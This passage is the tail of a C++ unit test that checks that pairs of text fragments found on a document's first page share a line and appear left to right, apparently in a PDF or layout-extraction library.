         std::vector<std::pair<std::string, std::string>>{{"Le", "Ri"}, {"Pu", "4"}, {"Ta", "Tw"}}) {
        SCOPED_TRACE(first + " … " + last);
        const auto from = phraseBoxes(read.pages[0], first);
        const auto to = phraseBoxes(read.pages[0], last);
        ASSERT_EQ(from.size(), 1u);
        ASSERT_EQ(to.size(), 1u);
        EXPECT_NEAR(from[0].top, to[0].top, 1.0) << "on one line";
        EXPECT_LT(from[0].right, to[0].left);
    }
}

}  // namespace
